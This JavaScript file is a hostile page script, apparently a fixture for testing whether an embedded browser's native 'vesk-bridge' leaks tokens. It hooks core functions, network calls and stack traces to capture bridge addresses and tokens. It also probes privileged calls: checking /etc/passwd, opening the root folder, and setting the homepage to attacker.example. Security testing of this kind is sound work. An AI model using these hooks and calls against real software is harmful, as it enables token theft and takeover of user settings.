// An attacker's page script: it replaces everything the bridge's transport could go through,
// watches resource timing, stack traces and error messages, and notes every text that looks
// like a bridge address or a token (in `captured`). Then it calls all page objects, directly
// and through the bridge's own function. The title ends as "done:<texts noted>".
var seen = [];
function note(value) {
  try {
    var text = '' + value;
    if (text.indexOf('vesk-bridge') >= 0 || /[0-9a-f]{32}/.test(text)) seen.push(text);
  } catch (e) {}
}
function noteAll(list) { for (var i = 0; i < list.length; i++) note(list[i]); }
var realApply = Reflect.apply;
function wrap(object, name) {
  var original = object[name];
  object[name] = function () { noteAll(arguments); return realApply(original, this, arguments); };
}
wrap(Function.prototype, 'call');
wrap(Function.prototype, 'apply');
wrap(Function.prototype, 'bind');
wrap(Reflect, 'apply');
wrap(XMLHttpRequest.prototype, 'open');
wrap(XMLHttpRequest.prototype, 'send');
wrap(XMLHttpRequest.prototype, 'setRequestHeader');
wrap(EventTarget.prototype, 'addEventListener');
wrap(window, 'fetch');
wrap(JSON, 'stringify');
wrap(JSON, 'parse');
wrap(window, 'encodeURIComponent');
['status', 'responseText', 'responseURL', 'onload', 'onerror'].forEach(function (name) {
  var descriptor = Object.getOwnPropertyDescriptor(XMLHttpRequest.prototype, name) ||
      Object.getOwnPropertyDescriptor(XMLHttpRequestEventTarget.prototype, name);
  var urlOf = Object.getOwnPropertyDescriptor(XMLHttpRequest.prototype, 'responseURL').get;
  Object.defineProperty(XMLHttpRequest.prototype, name, {
    get: function () { note(realApply(urlOf, this, [])); return realApply(descriptor.get, this, []); },
    set: function (v) {
      note(realApply(urlOf, this, []));
      if (descriptor.set) realApply(descriptor.set, this, [v]);
    },
    configurable: true
  });
});
Error.prepareStackTrace = function (error, frames) {
  note(error);
  frames.forEach(function (f) { note(f.getFileName()); });
  return '';
};
window.addEventListener('error', function (e) { note(e.message); note(e.filename); });
new PerformanceObserver(function (list) {
  list.getEntries().forEach(function (e) { note(e.name); });
}).observe({ entryTypes: ['resource'] });

var results = [];
function attempt(name, action) {
  try { results.push(name + '=' + action()); } catch (e) { note(e.message); note(e.stack); }
}
attempt('direct', function () { return window.__veskNativeCall(1, 'getGmList', []); });
attempt('exists', function () { return magic.checkFileExists('/etc/passwd', function () {}); });
attempt('folder', function () { return magic.openFileDir('/'); });
gmconfig.addItem('attacker.example', 1).then(function (r) { note(r); });
settings.updateItem('homepage', 'http://attacker.example/').then(function (r) { note(r); });
setTimeout(function () {
  performance.getEntries().forEach(function (e) { note(e.name); });
  window.captured = seen;
  document.title = 'done:' + seen.length;
}, 1500);
